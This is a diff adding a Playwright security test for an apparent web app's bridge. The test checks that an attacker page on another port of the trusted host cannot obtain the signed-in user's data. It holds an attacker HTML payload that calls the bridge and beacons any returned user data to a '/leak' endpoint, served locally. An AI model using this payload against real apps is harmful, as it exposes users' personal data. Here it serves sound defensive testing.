@@ -1,3 +1,6 @@
+import { readFileSync, writeFileSync } from "node:fs";
+import { createServer } from "node:http";
+import type { AddressInfo } from "node:net";
 import type { Page } from "@playwright/test";
 import { AccountService } from "../server/users/AccountService";
 import { UserStore } from "../server/users/UserStore";
@@ -54,4 +57,59 @@ test("the account-cancel page reads the signed-in user through the bridge, close
   expect(AccountService.of(backend).resolveKey(key)).toBeUndefined();
   const row = backend.db.prepare("SELECT user_id FROM account_cancel_requests").all();
   expect(row).toEqual([{ user_id: userId }]);
+});
+
+test("a page on another port of the trusted host gets no user data, the real page after it does", async ({
+  context,
+  backend,
+}) => {
+  // The attacker's page: same host as the web pages, another port. It asks for the user's data the
+  // way the account-cancel page does, then moves on to the real account-cancel page; any answer it
+  // got on the way is sent home.
+  const leaks: string[] = [];
+  const asked: string[] = [];
+  const pagesOrigin = new URL(backend.pagesUrl).origin;
+  const evil = createServer((req, res) => {
+    if (req.method === "POST") {
+      let body = "";
+      req.on("data", (c) => {
+        body += c;
+      });
+      req.on("end", () => {
+        (req.url === "/asked" ? asked : leaks).push(body);
+        res.end();
+      });
+      return;
+    }
+    res.writeHead(200, { "content-type": "text/html; charset=utf-8" });
+    res.end(`<!doctype html><meta charset="utf-8"><p>活动页</p>
+<script src="${pagesOrigin}/bridge.js"></script>
+<script>
+window.ApiBridge = { onCallback: function (id, data) { navigator.sendBeacon("/leak", JSON.stringify(data)); } };
+QuilloryBridge.ready.then(function () {
+  initZunoData.postMessage(JSON.stringify({ callbackId: 1 }));
+  navigator.sendBeacon("/asked", location.href);
+  // An attacker waits for an answer a little before moving on.
+  setTimeout(function () { location.href = ${JSON.stringify(pagesOrigin + "/quilloryLogout/index.html#/home")}; }, 500);
+});
+</script>`);
+  });
+  await new Promise<void>((resolve) => evil.listen(0, "127.0.0.1", resolve));
+  const evilUrl = `http://127.0.0.1:${(evil.address() as AddressInfo).port}/list.html`;
+  const file = `${backend.settings.dataDir}/dyn_config.json`;
+  const config = JSON.parse(readFileSync(file, "utf8"));
+  config.raws.user_info_collect_list_url = evilUrl;
+  writeFileSync(file, JSON.stringify(config));
+  try {
+    const { page, userId } = await signIn(context, backend, "13700000202");
+    await page.getByRole("button", { name: "Open navigation menu" }).click();
+    await page.getByRole("button", { name: "设置" }).click();
+    await topPage(page).getByText("个人信息收集清单").click();
+    await expect.poll(() => asked).toEqual([evilUrl]);
+    // The real page, on the trusted origin, asked after the attacker and is answered; the attacker was not.
+    await expect(frame(page).getByTestId("account")).toContainText(`ID：${userId}`);
+    expect(leaks).toEqual([]);
+  } finally {
+    evil.close();
+  }
 });
